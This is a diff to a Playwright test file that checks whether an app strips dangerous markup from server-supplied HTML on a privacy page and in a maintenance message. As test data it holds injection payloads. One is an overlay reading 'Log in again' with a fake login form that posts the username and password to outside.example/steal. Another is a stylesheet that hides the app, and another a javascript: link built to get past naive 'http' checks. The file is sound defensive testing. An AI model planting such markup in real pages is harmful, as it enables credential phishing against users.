@@ -16,6 +16,19 @@ const SCRIPTED_HTML = [
   '<form action="javascript:window.__ran.push(\'form\')"><button id="untrusted-submit">Go</button></form>',
 ].join('');
 
+// Every way markup can restyle or cover the app, or post what a member types elsewhere; none of it may
+// survive, and nothing may load from outside.example.
+const COVERING_HTML = [
+  '<h4 id="untrusted-marker">Server text</h4>',
+  '<style>#root{display:none}@import url(https://outside.example/import.css);</style>',
+  '<div id="untrusted-cover" style="position:fixed;inset:0;z-index:99999;background:url(https://outside.example/cover.png)">Log in again</div>',
+  '<form id="untrusted-form" action="https://outside.example/steal" method="post">',
+  '<input name="username"><input type="password" name="password"><select name="s"><option>a</option></select>',
+  '<textarea name="t"></textarea><button id="untrusted-submit">Log in</button></form>',
+  '<svg width="10" height="10"><rect width="10" height="10" fill="url(https://outside.example/paint.svg#p)"></rect></svg>',
+  '<a id="untrusted-news" href="https://outside.example/news">News</a>',
+].join('');
+
 // carries "http" too, so a check that the address merely contains "http" does not stop it
 const JAVASCRIPT_ADDRESS = "javascript:window.__ran.push('address')//http://example.com";
 
@@ -39,7 +52,7 @@ interface HtmlPlace {
   member: boolean;
   address: string;
   /** Hands the payload to the app before it loads. */
-  arm: (page: Page) => Promise<void>;
+  arm: (page: Page, html: string) => Promise<void>;
 }
 
 const HTML_PLACES: HtmlPlace[] = [
@@ -47,15 +60,15 @@ const HTML_PLACES: HtmlPlace[] = [
     name: 'privacy policy page',
     member: false,
     address: '/privacy-policy',
-    arm: (page) => armDemo(page, { answers: { '/policy': SCRIPTED_HTML } }),
+    arm: (page, html) => armDemo(page, { answers: { '/policy': html } }),
   },
   {
     name: 'maintenance message',
     member: false,
     address: '/home',
-    arm: (page) =>
+    arm: (page, html) =>
       seedStorage(page, {
-        orlune_demo_scenario: JSON.stringify({ maintenance: { status: true, message: SCRIPTED_HTML } }),
+        orlune_demo_scenario: JSON.stringify({ maintenance: { status: true, message: html } }),
       }),
   },
 ];
@@ -140,7 +153,7 @@ test.describe('server HTML runs no script', () => {
     test(place.name, async ({ page }) => {
       const seen = await watchScripts(page);
       if (place.member) await seedStorage(page, MEMBER_SESSION);
-      await place.arm(page);
+      await place.arm(page, SCRIPTED_HTML);
       await page.goto(place.address);
 
       await expect(page.locator('#untrusted-marker')).toHaveText('Server text');
@@ -157,6 +170,35 @@ test.describe('server HTML runs no script', () => {
       await expect(page.locator('#root script, #root iframe, #root [onerror], #root [onload]')).toHaveCount(
         0,
       );
+    });
+  }
+});
+
+test.describe('server HTML cannot restyle or cover the app, nor post elsewhere', () => {
+  for (const place of HTML_PLACES) {
+    test(place.name, async ({ page }) => {
+      const outside: string[] = [];
+      page.on('request', (request) => {
+        if (new URL(request.url()).hostname === 'outside.example') outside.push(request.url());
+      });
+      if (place.member) await seedStorage(page, MEMBER_SESSION);
+      await place.arm(page, COVERING_HTML);
+      await page.goto(place.address);
+
+      const marker = page.locator('#untrusted-marker');
+      await expect(marker).toHaveText('Server text');
+      await expect(page.locator('#root')).toBeVisible();
+      // the element that draws the server HTML
+      const content = marker.locator('xpath=..');
+      await expect(content.locator('style, [style], form, input, button, select, textarea')).toHaveCount(0);
+      await expect(content.locator('[fill*="url("]')).toHaveCount(0);
+      // what was the covering layer is plain text in the flow
+      await expect(page.locator('#untrusted-cover')).toHaveCSS('position', 'static');
+      const news = page.locator('#untrusted-news');
+      await expect(news).toHaveAttribute('target', '_blank');
+      await expect(news).toHaveAttribute('rel', 'noopener noreferrer');
+      await page.waitForLoadState('networkidle');
+      expect(outside).toEqual([]);
     });
   }
 });
